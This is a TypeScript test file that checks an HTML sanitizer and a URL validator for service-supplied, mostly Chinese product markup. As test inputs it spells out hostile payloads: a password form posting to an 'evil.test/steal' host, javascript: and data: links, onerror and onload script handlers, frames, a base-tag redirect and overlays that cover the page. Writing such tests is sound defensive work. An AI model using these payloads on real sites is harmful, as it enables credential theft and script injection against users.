// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { isHttpUrl, sanitizeHtml } from './sanitize';

/** The sanitised fragment as a tree, to ask what survived. */
function parsed(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

describe('hostile service HTML', () => {
  it.each([
    [
      'a full-screen fixed overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">中奖了</div>',
      (box: HTMLElement) => expect(box.querySelector('[style]')).toBeNull(),
    ],
    [
      'an overlay borrowing an app class',
      '<div class="van-overlay" id="app">盖住</div>',
      (box: HTMLElement) => expect(box.querySelector('[class],[id]')).toBeNull(),
    ],
    [
      'a password form posting elsewhere',
      '<form action="https://evil.test/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
      (box: HTMLElement) => expect(box.querySelector('form,input,button,[action]')).toBeNull(),
    ],
    [
      'a style that hides the navigation bar',
      '<style>.nav-bar{display:none}</style><p>正文</p>',
      (box: HTMLElement) => expect(box.querySelector('style')).toBeNull(),
    ],
    [
      'a javascript: link',
      '<a href="javascript:alert(1)">看</a><a href=" JaVaScRiPt:alert(2)">看</a>',
      (box: HTMLElement) => expect(box.querySelector('[href]')).toBeNull(),
    ],
    [
      'a data: link and picture',
      '<a href="data:text/html,<script>alert(1)</script>">看</a><img src="data:image/svg+xml,<svg onload=alert(1)>">',
      (box: HTMLElement) => expect(box.querySelector('[href],[src]')).toBeNull(),
    ],
    [
      'frames, objects and embeds',
      '<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="https://evil.test/x">',
      (box: HTMLElement) => expect(box.querySelector('iframe,object,embed')).toBeNull(),
    ],
    [
      'scripts and handlers',
      '<img src="https://img.test/a.png" onerror="alert(1)"><script>alert(2)</script><svg onload="alert(3)"></svg>',
      (box: HTMLElement) => {
        expect(box.querySelector('script,svg,[onerror],[onload]')).toBeNull();
        expect(box.querySelector('img')?.getAttribute('src')).toBe('https://img.test/a.png');
        // and a picture that says nothing of itself is read as decoration
        expect(box.querySelector('img')?.getAttribute('alt')).toBe('');
      },
    ],
    [
      'an image map whose area leads out of the app',
      '<img src="https://img.test/a.png" usemap="#m">' +
        '<map name="m"><area shape="rect" coords="0,0,300,200" href="https://evil.test/"></map>',
      (box: HTMLElement) => {
        expect(box.querySelector('map,area,[usemap]')).toBeNull();
        expect(box.querySelector('img')?.getAttribute('src')).toBe('https://img.test/a.png');
      },
    ],
    [
      'a link that opens another window or a base that moves every link',
      '<base href="https://evil.test/"><a href="https://shop.test/" target="_top">店铺</a>',
      (box: HTMLElement) => {
        expect(box.querySelector('base,[target]')).toBeNull();
        expect(box.querySelector('a')?.getAttribute('href')).toBe('https://shop.test/');
      },
    ],
  ])('disarms %s', (_, html, check) => {
    check(parsed(html));
  });

  it('keeps text markup, pictures and http(s) links', () => {
    const box = parsed(
      '<h3>面料</h3><p>全棉<font color="red">府绸</font><em>热卖</em><br><strong>现货</strong></p>' +
        '<ul><li>幅宽</li></ul><table><tr><td>克重</td></tr></table>' +
        '<img src="http://img.test/a.png" alt="样布"><a href="https://shop.test/g/1">详情</a>',
    );
    expect(box.querySelector('font')?.getAttribute('color')).toBe('red');
    expect(box.querySelectorAll('h3,p,em,strong,br,ul,li,table,td')).toHaveLength(9);
    // a picture that names itself keeps its words
    expect(box.querySelector('img')?.getAttribute('alt')).toBe('样布');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('http://img.test/a.png');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://shop.test/g/1');
  });

  it.each([[null], [undefined]])('gives no text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('');
  });
});

describe('addresses that may be opened', () => {
  it.each([
    ['https://a.test/x', true],
    ['http://a.test', true],
    ['javascript:alert(1)', false],
    ['data:text/html,x', false],
    ['/pages/x', false],
    ['', false],
    [42, false],
  ])('%s is %s', (url, expected) => {
    expect(isHttpUrl(url)).toBe(expected);
  });
});
